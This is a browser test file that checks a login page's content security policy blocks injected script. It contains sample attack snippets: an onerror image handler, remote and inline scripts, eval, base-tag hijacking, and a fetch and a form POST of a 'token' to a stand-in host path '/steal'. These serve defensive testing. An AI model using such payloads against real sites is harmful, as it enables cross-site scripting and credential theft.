/*
 * Checks that the browser enforces the page's content security policy. Each attempt runs in the
 * login page; the test then waits for a violation naming the expected directive and makes sure
 * that no script ran, no request reached the other host and the page stayed where it was.
 */
import { expect, test } from './support/fixtures';

const elsewhere = 'https://collect.example';

// What a script that got onto the page might try; each is refused, and by which directive.
const attempts: Array<[string, string, (elsewhere: string) => void]> = [
  [
    'an inline script element',
    'script-src-elem',
    () => {
      const script = document.createElement('script');
      script.textContent = 'window.__ran = "inline"';
      document.body.append(script);
    },
  ],
  [
    'an event handler in markup',
    'script-src-attr',
    () => {
      const box = document.createElement('div');
      // Script elements set through innerHTML do not run, but event handlers do, so a broken image
      // with an error handler is used.
      box.innerHTML = '<img src="/no-such-image.png" onerror="window.__ran = \'handler\'">';
      document.body.append(box);
    },
  ],
  [
    'a script from another host',
    'script-src-elem',
    (host) => {
      const script = document.createElement('script');
      script.src = `${host}/run.js`;
      document.body.append(script);
    },
  ],
  [
    // From a script of the app's own origin: what the test itself evaluates is not held to the policy.
    'code compiled from text',
    'script-src',
    () => {
      const script = document.createElement('script');
      script.src = '/__probe/compile.js';
      document.body.append(script);
    },
  ],
  [
    'a request to another host',
    'connect-src',
    (host) => {
      // The refused request rejects its promise; the catch keeps that from surfacing as an
      // unhandled error.
      void fetch(`${host}/steal`, { method: 'POST', body: 'token' }).catch(() => undefined);
    },
  ],
  [
    'a form posted to another host',
    'form-action',
    (host) => {
      const form = document.createElement('form');
      form.method = 'post';
      form.action = `${host}/steal`;
      document.body.append(form);
      form.submit();
    },
  ],
  [
    'a base address on another host',
    'base-uri',
    (host) => {
      const base = document.createElement('base');
      base.href = `${host}/`;
      document.head.append(base);
    },
  ],
  [
    'a plugin object',
    'object-src',
    (host) => {
      const object = document.createElement('object');
      object.data = `${host}/movie.swf`;
      document.body.append(object);
    },
  ],
];

test.describe('the page policy', () => {
  for (const [name, directive, attempt] of attempts) {
    test(`refuses ${name}`, async ({ page, policyViolations }) => {
      const reached: string[] = [];
      // Answers in place of the other host. A script that got through would set __ran, and the
      // recorded address would show the request.
      await page.route(`${elsewhere}/**`, (route) => {
        reached.push(route.request().url());
        return route.fulfill({ contentType: 'text/javascript', body: 'window.__ran = "elsewhere"' });
      });
      await page.route('**/__probe/compile.js', (route) =>
        route.fulfill({
          contentType: 'text/javascript',
          body: 'try { eval(\'window.__ran = "eval"\'); } catch { window.__refused = true; }',
        }),
      );
      await page.goto('/');
      await expect(page.getByTestId('login-page')).toBeVisible();
      const start = page.url();

      // The function is sent to the page as text and cannot see this file's variables, so the host
      // goes along as an argument.
      await page.evaluate(attempt, elsewhere);
      // Reports arrive with a delay, so they are awaited before the checks that nothing happened.
      await expect.poll(() => policyViolations.join('\n')).toContain(`violation: ${directive} refused`);
      expect(await page.evaluate(() => (window as { __ran?: string }).__ran)).toBeUndefined();
      expect(reached).toEqual([]);
      expect(page.url()).toBe(start);
      // Emptied in place, so that the fixture's own array no longer holds the expected violation.
      policyViolations.length = 0;
    });
  }
});
